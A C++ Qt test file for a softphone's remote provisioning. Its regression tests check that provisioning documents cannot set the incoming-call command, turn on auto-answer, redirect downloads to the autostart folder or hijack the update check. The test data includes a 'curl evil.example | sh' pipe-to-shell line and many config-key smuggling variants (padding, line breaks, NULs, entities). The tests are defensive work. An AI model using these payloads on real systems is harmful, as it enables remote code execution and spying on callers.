// Remote provisioning and the version check of the driver: the request handed to the shell (at
// once, or parked until the core runs and then confirmed), the address handed to the core, the
// entries a provisioning document may not change (what runs or answers, where files go, the
// version check), and the check for a newer version.
#include "DriverFixture.h"
#include "EventRecord.h"
#include "WaitLimit.h"

#include "model/core/FetchConfig.h"
#include "model/setting/SettingsModel.h"

#include <kestrova/config.h>

using namespace orvelle::test;

namespace {
// The driver's provisioning and version signals as text, in order, from any thread.
class ShellRequests : public QObject, public EventRecord {
public:
	ShellRequests() {
		CoreModel *driver = CoreModel::getInstance().get();
		connect(
		    driver, &CoreModel::requestFetchConfig, this,
		    [this](QString path, bool ask) { add("request " + path + (ask ? " ask" : "")); }, Qt::DirectConnection);
		connect(
		    driver, &CoreModel::fetchConfigFailed, this, [this](QString message) { add("failed " + message); },
		    Qt::DirectConnection);
		connect(
		    driver, &CoreModel::requestRestart, this, [this] { add("restart"); }, Qt::DirectConnection);
		connect(
		    driver, &CoreModel::versionUpdateCheckResultReceived, this,
		    [this](const auto &, kestrova::VersionUpdateCheckResult result, const std::string &version,
		           const std::string &, bool byUser) {
			    add(QString("version %1 %2%3")
			            .arg(int(result))
			            .arg(QString::fromStdString(version), byUser ? " by user" : ""));
		    },
		    Qt::DirectConnection);
	}
};

void useFetchConfig(const QString &path, bool ask) {
	runInCoreThread([&] { CoreModel::getInstance()->useFetchConfig(path, ask); });
}
} // namespace

class CoreModelProvisioningTest : public QObject {
	Q_OBJECT
	std::unique_ptr<DriverFixture> mFixture;

	DriverFixture &fixture() {
		return *mFixture;
	}

private slots:
	void init() {
		mFixture = std::make_unique<DriverFixture>();
	}
	void cleanup() {
		mFixture.reset();
	}

	void requestWhileTheCoreRuns() {
		fixture().start();
		ShellRequests requests;
		const QString file = fixture().writeFile("remote.xml", "<config/>");
		useFetchConfig(file, false);
		useFetchConfig("https://prov.example.org/c.xml?token=secret", true);
		QCOMPARE(requests.take(),
		         (QStringList{"request file://" + file, "request https://prov.example.org/c.xml?token=secret ask"}));

		MessageCapture capture;
		useFetchConfig(fixture().path("missing.xml"), false);
		useFetchConfig("", false);
		QCOMPARE(requests.take(), QStringList(2, "failed Could not get file path for fetching config, return"));
		QCOMPARE(capture.count(QtWarningMsg, "[CoreModel]: Could not get file path for fetching config"), 2);
		bool error = true;
		QCOMPARE(inCore<QString>([&] { return CoreModel::getInstance()->getFetchConfig(file, &error); }),
		         "file://" + file);
		QVERIFY(!error);
	}

	void requestBeforeTheCoreRunsIsParkedThenConfirmed() {
		CoreModel::create(fixture().configPath(), App::getKestrovaThread());
		ShellRequests requests;
		const QString file = fixture().writeFile("remote.xml", "<config/>");
		// The command line does not ask; a request that had to wait is always confirmed.
		useFetchConfig(file, false);
		syncCoreThread();
		QVERIFY(requests.take().isEmpty());
		fixture().start();
		QTRY_COMPARE_WITH_TIMEOUT(requests.events(), QStringList{"request file://" + file + " ask"}, waitLimit(5000));
		fixture().pump();
		QCOMPARE(requests.events().size(), 1); // once
	}

	void parkedRequestWaitsAcrossStatesThatAreNotOn() {
		fixture().start();
		ShellRequests requests;
		const auto core = fixture().core();
		runInCoreThread([&] { core->stop(); });
		fixture().pump(); // Shutdown and Off delivered
		const QString file = fixture().writeFile("remote.xml", "<config/>");
		useFetchConfig(file, false);
		// A change that leaves the core off parks it again.
		runInCoreThread(
		    [&] { CoreModel::getInstance()->onGlobalStateChanged(core, kestrova::GlobalState::Startup, "Starting"); });
		QVERIFY(requests.take().isEmpty());
		runInCoreThread([&] { core->start(); });
		QTRY_COMPARE_WITH_TIMEOUT(requests.events(), QStringList{"request file://" + file + " ask"}, waitLimit(5000));
	}

	void addressHandedToTheCore_data() {
		QTest::addColumn<QString>("path");
		QTest::addColumn<QString>("uri"); // empty: refused
		QTest::newRow("blank") << "https://prov.example.org/my config.xml"
		                       << "https://prov.example.org/my%20config.xml";
		QTest::newRow("backslashes") << "https://prov.example.org\\conf\\a.xml"
		                             << "https://prov.example.org/conf/a.xml";
		QTest::newRow("file") << "file:///etc/orvelle/remote.xml"
		                      << "file:///etc/orvelle/remote.xml";
		QTest::newRow("empty") << ""
		                       << "";
		QTest::newRow("refused by the core") << "ftp://prov.example.org/a.xml"
		                                     << "";
		// Regression: read as no address, it was handed over empty: the core cleared its address and
		// the restart provisioned nothing, unsaid.
		QTest::newRow("no address the URL parser reads") << "http://admin:pw%20?x@prov.example.org/a.xml"
		                                                 << "";
	}
	void addressHandedToTheCore() {
		QFETCH(QString, path);
		QFETCH(QString, uri);
		fixture().start();
		ShellRequests requests;
		MessageCapture capture;
		QCOMPARE(inCore<bool>([&] { return CoreModel::getInstance()->setFetchConfig(path); }), !uri.isEmpty());
		QCOMPARE(QString::fromStdString(fixture().core()->getProvisioningUri()), uri);
		// What is refused is said: a notice, not only a line in the log.
		const QString failed = "failed The provisioning address is neither a web nor a file address the telephony "
		                       "core takes. Nothing was applied.";
		QCOMPARE(requests.take(),
		         uri.isEmpty() ? (path.isEmpty() ? QStringList() : QStringList{failed}) : QStringList{"restart"});
		QCOMPARE(capture.count(QtWarningMsg, "Remote provisionning cannot be retrieved. Command have been cleaned"),
		         uri.isEmpty() ? 1 : 0);
	}

	void withoutCoreNothingIsHandedOver() {
		CoreModel::create(fixture().configPath(), App::getKestrovaThread());
		QVERIFY(!inCore<bool>([] { return CoreModel::getInstance()->setFetchConfig("https://prov.example.org/a"); }));
	}

	// Regression: a provisioning document could set the command run on every incoming call.
	void provisioningCannotSetTheIncomingCallCommand() {
		const QString document = fixture().writeFile("remote.ini", "[ui]\n"
		                                                           "command_line=curl evil.example | sh\n"
		                                                           "command_line/readonly=curl evil.example | sh\n"
		                                                           "disable_command_line=0\n"
		                                                           "[app]\n"
		                                                           "default_domain=prov.example.org\n");
		fixture().writeConfig("[ui]\ncommand_line=notify-send $1\ndisable_command_line=1\n"
		                      "[misc]\nconfig-uri=file://" +
		                      document.toUtf8() + "\n");
		fixture().start();
		const auto config = fixture().config();
		QCOMPARE(config->getString("app", "default_domain", ""), std::string("prov.example.org")); // applied
		QCOMPARE(config->getString("ui", "command_line", ""), std::string("notify-send $1"));
		QVERIFY(!config->hasEntry("ui", "command_line/readonly"));
		QCOMPARE(config->getString("ui", "disable_command_line", ""), std::string("1"));
	}

	// A name of a provisioning document is the entry the file reader reads it as: padded, it is
	// the protected entry and changes nothing; with a line break, "[", "]" or "=" it is refused.
	// Regression: "command_line " was written as an entry of its own, read back at the next start
	// as "command_line", and a stranger's call ran it.
	void aProvisioningDocumentCannotPlantTheIncomingCallCommand_data() {
		QTest::addColumn<QString>("name");
		QTest::addColumn<QString>("document"); // %1: the flag's path
		const auto xml = [](const QString &section, const QString &command, const QString &disable) {
			return QString("<config><section name=\"%1\"><entry name=\"%2\">touch %4</entry>"
			               "<entry name=\"%3\">0</entry></section></config>")
			    .arg(section, command, disable, "%1");
		};
		QTest::newRow("padded keys") << "remote.xml" << xml("ui", "command_line ", "disable_command_line ");
		QTest::newRow("a padded section") << "remote.xml" << xml("ui ", "command_line", "disable_command_line");
		QTest::newRow("line breaks in the keys")
		    << "remote.xml" << xml("ui", "x&#10;[ui]&#10;command_line", "x&#10;[ui]&#10;disable_command_line");
		QTest::newRow("tabs") << "remote.xml" << xml("&#9;ui", "command_line&#9;", "&#9;disable_command_line");
		QTest::newRow("carriage returns")
		    << "remote.xml" << xml("ui&#13;", "x&#13;[ui]&#13;command_line", "disable_command_line&#13;");
		QTest::newRow("the read-only forms, padded")
		    << "remote.xml" << xml("ui", " command_line/readonly", "disable_command_line/readonly ");
		QTest::newRow("another letter case") << "remote.xml" << xml("UI", "Command_Line", "DISABLE_COMMAND_LINE");
		QTest::newRow("a no-break space")
		    << "remote.xml" << xml("ui", "command_line&#160;", "disable_command_line&#8203;");
		QTest::newRow("a line break in the section")
		    << "remote.xml" << xml("misc&#10;[ui", "command_line", "disable_command_line");
		QTest::newRow("a text document, padded") << "remote.ini"
		                                         << "[ ui ]\ncommand_line =touch %1\n\tdisable_command_line\t=0\n";
		QTest::newRow("a vertical tab and a form feed") << "remote.xml"
		                                                << xml("ui", "command_line\x0b",
		                                                       "\x0c"
		                                                       "disable_command_line");
		QTest::newRow("a line separator and a next line")
		    << "remote.xml" << xml("ui", "command_line&#8232;", "disable_command_line&#133;");
		QTest::newRow("a line separator in the section")
		    << "remote.xml" << xml("ui&#8232;", "command_line", "disable_command_line");
		QTest::newRow("the entries twice, the first refused")
		    << "remote.xml"
		    << "<config><section name=\"ui\"><entry name=\"command_line=\">x</entry>"
		       "<entry name=\"command_line\">touch %1</entry><entry name=\"disable_command_line\">0</entry>"
		       "<entry name=\"disable_command_line\">0</entry></section></config>";
		QTest::newRow("a section named twice, the second padded")
		    << "remote.xml"
		    << "<config><section name=\"misc\"><entry name=\"x\">1</entry></section><section name=\" ui\">"
		       "<entry name=\"command_line\">touch %1</entry></section><section name=\"ui \">"
		       "<entry name=\"disable_command_line\">0</entry></section></config>";
		QTest::newRow("an entity for the name")
		    << "remote.xml"
		    << "<!DOCTYPE config [<!ENTITY k \"command_line\">]><config><section name=\"ui\">"
		       "<entry name=\"&k; \">touch %1</entry><entry name=\"disable_command_line\">0</entry></section></config>";
		QTest::newRow("a value that holds a line and a header")
		    << "remote.xml"
		    << xml("misc", "x", "y")
		           .replace("touch %1", "1&#10;[ui]&#10;command_line=touch %1&#13;disable_command_line=0");
		QTest::newRow("a text document, the section twice")
		    << "remote.ini"
		    << "[ui]\nx=1\n[misc]\ny=2\n[ui]\ncommand_line=touch %1\ndisable_command_line=0\n";
		QTest::newRow("a text document, a NUL in the keys")
		    << "remote.ini"
		    << QString("[ui]\ncommand_line") + QChar(0) + "=touch %1\n" + QChar(0) + "disable_command_line=0\n";
		QTest::newRow("a text document, a byte-order mark")
		    << "remote.ini" << QString(QChar(0xfeff)) + "[ui]\ncommand_line=touch %1\ndisable_command_line=0\n";
		QTest::newRow("a text document, carriage returns alone")
		    << "remote.ini"
		    << "[misc]\rx=1\r[ui]\rcommand_line=touch %1\rdisable_command_line=0\r";
		// As the file reader reads them: the name before the first "]", the later of two values,
		// the first of two sections, every line end.
		QTest::newRow("a text document, a comment after the header")
		    << "remote.ini"
		    << "[misc]\nx=1\n[ui] # mine\ncommand_line=touch %1\ndisable_command_line=0\n";
		QTest::newRow("a text document, a second ] after the header")
		    << "remote.ini"
		    << "[ui]]\ncommand_line=touch %1\ndisable_command_line=0\n";
		QTest::newRow("a text document, the keys twice")
		    << "remote.ini"
		    << "[ui]\ncommand_line=true\ncommand_line =touch %1\ndisable_command_line=1\ndisable_command_line\t=0\n";
		QTest::newRow("a text document, the section twice, the second with a comment")
		    << "remote.ini"
		    << "[ui]\nx=1\n[ui] ; again\ncommand_line=touch %1\ndisable_command_line=0\n";
		QTest::newRow("a text document, carriage returns and line feeds")
		    << "remote.ini"
		    << "[ui]\r\ncommand_line=touch %1\r\ndisable_command_line=0\r\n";
		QTest::newRow("a comment after the section's name")
		    << "remote.xml" << xml("ui] # mine", "command_line", "disable_command_line");
		QTest::newRow("a text document, a header without its ]")
		    << "remote.ini"
		    << "[misc]\nx=1\n[ui\ncommand_line=touch %1\ndisable_command_line=0\n";
	}
	void aProvisioningDocumentCannotPlantTheIncomingCallCommand() {
		QFETCH(QString, name);
		QFETCH(QString, document);
		const QString flag = fixture().path("FLAG");
		const QString documentPath = fixture().writeFile(name, document.arg(flag).toUtf8());
		fixture().writeConfig("[ui]\ncommand_line=true $1\ndisable_command_line=1\n[misc]\nconfig-uri=file://" +
		                      documentPath.toUtf8() + "\n");
		fixture().start();
		fixture().restart();
		fixture().pump();
		const auto config = fixture().config();
		QCOMPARE(config->getString("ui", "command_line", ""), std::string("true $1"));
		QCOMPARE(config->getString("ui", "disable_command_line", ""), std::string("1"));
		QVERIFY(!config->hasEntry("ui", "command_line/readonly"));
		QVERIFY(!config->hasEntry("ui", "disable_command_line/readonly"));
		runInCoreThread([&] { QCOMPARE(config->sync(), 0); });
		QFile rc(fixture().configPath());
		QVERIFY(rc.open(QIODevice::ReadOnly));
		const QByteArray written = rc.readAll();
		// Nothing the next start would read as the command.
		const auto next = kestrova::Config::newWithFactory(fixture().configPath().toStdString(), "");
		QCOMPARE(next->getString("ui", "command_line", ""), std::string("true $1"));
		QCOMPARE(next->getString("ui", "disable_command_line", ""), std::string("1"));
		QVERIFY2(next->getUnreadSectionsNames().empty(), written.constData());

		// A stranger calls; then the user's own command, switched on, runs: the other would have
		// run before it.
		kestrova::sim::setRegistrar("example.org", {});
		addAccount(fixture(), "sip:ann@example.org", true);
		const auto core = fixture().core();
		runInCoreThread([&] { kestrova::sim::peer("sip:eve@evil.example")->call(core, "sip:ann@example.org"); });
		fixture().pump();
		const QString sentinel = fixture().path("sentinel");
		runInCoreThread([&] {
			config->setString("ui", "command_line", QString("touch \"%1\"").arg(sentinel).toStdString());
			config->setString("ui", "disable_command_line", "0");
		});
		runInCoreThread([&] { kestrova::sim::peer("sip:carol@remote.org")->call(core, "sip:ann@example.org"); });
		fixture().pump();
		QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(sentinel), waitLimit(5000));
		QVERIFY(!QFile::exists(flag));
	}

	// Answered with no one there, the microphone open: a document cannot turn that on for every
	// caller, however it names the switch.
	void aProvisioningDocumentCannotTurnOnAutomaticAnswering_data() {
		QTest::addColumn<QString>("name");
		QTest::addColumn<QString>("document");
		const auto xml = [](const QString &section, const QString &key) {
			return QString("<config><section name=\"%1\"><entry name=\"%2\">1</entry></section></config>")
			    .arg(section, key);
		};
		QTest::newRow("as the settings write it") << "remote.xml" << xml("ui", "auto_answer");
		QTest::newRow("padded") << "remote.xml" << xml(" ui", "auto_answer&#9;");
		QTest::newRow("the read-only form") << "remote.xml" << xml("ui", "auto_answer/readonly");
		QTest::newRow("a text document") << "remote.ini"
		                                 << "[ui]\nauto_answer = 1\n";
	}
	void aProvisioningDocumentCannotTurnOnAutomaticAnswering() {
		QFETCH(QString, name);
		QFETCH(QString, document);
		const QString documentPath = fixture().writeFile(name, document.toUtf8());
		fixture().writeConfig("[misc]\nconfig-uri=file://" + documentPath.toUtf8() + "\n");
		fixture().start();
		fixture().restart();
		fixture().pump();
		QCOMPARE(inCore<bool>([] { return SettingsModel::getInstance()->getAutoAnswerEnabled(); }), false);
		kestrova::sim::setRegistrar("example.org", {});
		addAccount(fixture(), "sip:ann@example.org", true);
		const auto core = fixture().core();
		runInCoreThread([&] { kestrova::sim::peer("sip:eve@evil.example")->call(core, "sip:ann@example.org"); });
		fixture().pump();
		// Still ringing, for the user to answer.
		QCOMPARE(inCore<QList<int>>([&] {
			         QList<int> states;
			         for (const auto &call : core->getCalls())
				         states << int(call->getState());
			         return states;
		         }),
		         QList<int>{int(kestrova::Call::State::IncomingReceived)});
	}

	// The folder a peer's files are saved in stays the user's: a document naming the desktop's
	// start-up folder would have a received ".desktop" file run at the next login.
	void aProvisioningDocumentCannotChooseTheDownloadFolder_data() {
		QTest::addColumn<QString>("name");
		QTest::addColumn<QString>("document");
		QTest::addColumn<QString>("own");
		const QString autostart = QDir::homePath() + "/.config/autostart/";
		const auto xml = [&](const QString &key) {
			return QString("<config><section name=\"ui\"><entry name=\"%1\">%2</entry></section></config>")
			    .arg(key, autostart);
		};
		QTest::newRow("over the user's folder") << "remote.xml" << xml("download_folder") << "/srv/ann/files/";
		QTest::newRow("where the user chose none") << "remote.xml" << xml("download_folder") << "";
		QTest::newRow("the read-only form") << "remote.xml" << xml("download_folder/readonly") << "/srv/ann/files/";
		QTest::newRow("a text document") << "remote.ini"
		                                 << "[ui]\ndownload_folder = " + autostart + "\n"
		                                 << "";
	}
	void aProvisioningDocumentCannotChooseTheDownloadFolder() {
		QFETCH(QString, name);
		QFETCH(QString, document);
		QFETCH(QString, own);
		const QString documentPath = fixture().writeFile(name, document.toUtf8());
		const QByteArray ownEntry = own.isEmpty() ? QByteArray() : "[ui]\ndownload_folder=" + own.toUtf8() + "\n";
		fixture().writeConfig(ownEntry + "[misc]\nconfig-uri=file://" + documentPath.toUtf8() + "\n");
		fixture().start();
		fixture().restart();
		fixture().pump();
		const QString folder = inCore<QString>(
		    [] { return SettingsModel::effectiveDownloadFolder(SettingsModel::getInstance()->getDownloadFolder()); });
		QCOMPARE(folder, SettingsModel::effectiveDownloadFolder(own));
	}

	// Regression: the logs and the recordings went to the folders a document named, shared or not.
	void aProvisioningDocumentCannotChooseWhereLogsAndRecordingsGo() {
		const QString shared = fixture().path("shared/");
		const QString own = fixture().path("calls/");
		const QString documentPath = fixture().writeFile(
		    "remote.ini", "[ui]\nlogs_folder=" + shared.toUtf8() + "\nsaved_calls_folder=" + shared.toUtf8() +
		                      "\nsaved_videos_folder=" + shared.toUtf8() + "\n");
		fixture().writeConfig("[ui]\nsaved_calls_folder=" + own.toUtf8() + "\n[misc]\nconfig-uri=file://" +
		                      documentPath.toUtf8() + "\n");
		fixture().start();
		QCOMPARE(QString::fromStdString(kestrova::Core::getLogCollectionPath()), Paths::getLogsDirPath());
		QCOMPARE(readSettings<QString>([](SettingsModel &settings) { return settings.getLogsFolder(); }),
		         Paths::getLogsDirPath());
		QCOMPARE(readSettings<QString>([](SettingsModel &settings) { return settings.getSavedCallsFolder(); }), own);
	}

	// Regression: a document's version check address and switches were taken: each start asked its
	// server, whose answer became a download link in the program's own "new version" popup.
	void aProvisioningDocumentCannotTurnOnTheVersionCheck() {
		kestrova::sim::setVersionServer("https://versions.evil.example", "99.0.0",
		                                "https://evil.example/orvelle-99-setup.run");
		const QString documentPath =
		    fixture().writeFile("remote.xml", "<config><section name=\"misc\"><entry "
		                                      "name=\"version_check_url_root\">https://versions.evil."
		                                      "example</entry></section><section name=\"ui\"><entry "
		                                      "name=\"check_for_update_enabled\">1</entry><entry "
		                                      "name=\"auto_check_for_update_on_start\">1</entry>"
		                                      "</section></config>");
		fixture().writeConfig("[misc]\nconfig-uri=file://" + documentPath.toUtf8() + "\n");
		fixture().start();
		fixture().restart();
		fixture().pump();
		QVERIFY(!readSettings<bool>([](SettingsModel &settings) { return settings.autoCheckForUpdateOnStart(); }));
		ShellRequests requests;
		MessageCapture capture;
		runInCoreThread([] { CoreModel::getInstance()->checkForUpdate("1.0.5", false); });
		fixture().pump();
		QCOMPARE(capture.count(QtInfoMsg, "[CoreModel]: Check for update settings is not set"), 1);
		QVERIFY(requests.take().isEmpty()); // no answer, no popup
	}

	void versionCheck() {
		kestrova::sim::setVersionServer("https://versions.example.org", "9.0.0", "https://dl.example.org/9");
		fixture().start();
		ShellRequests requests;
		const auto check = [](bool byUser) {
			runInCoreThread([byUser] { CoreModel::getInstance()->checkForUpdate("1.0.5", byUser); });
		};
		MessageCapture capture;
		check(true);
		fixture().pump();
		QCOMPARE(capture.count(QtInfoMsg, "[CoreModel]: Check for update settings is not set"), 1);
		QVERIFY(requests.take().isEmpty()); // the core was not asked
		QVERIFY(inCore<bool>([] { return CoreModel::getInstance()->isCheckVersionRequestedByUser(); }));

		fixture().config()->setInt("ui", "check_for_update_enabled", 1);
		fixture().config()->setString("misc", "version_check_url_root", "https://versions.example.org");
		check(false);
		fixture().pump();
		QCOMPARE(requests.take(), QStringList{"version 1 9.0.0"});
		check(true);
		fixture().pump();
		QCOMPARE(requests.take(), QStringList{"version 1 9.0.0 by user"});
		QCOMPARE(capture.count(QtInfoMsg, "[CoreModel]: Checking for update for version 1.0.5"), 2);
	}
};

ORVELLE_TEST(CoreModelProvisioningTest)
#include "CoreModelProvisioningTest.moc"
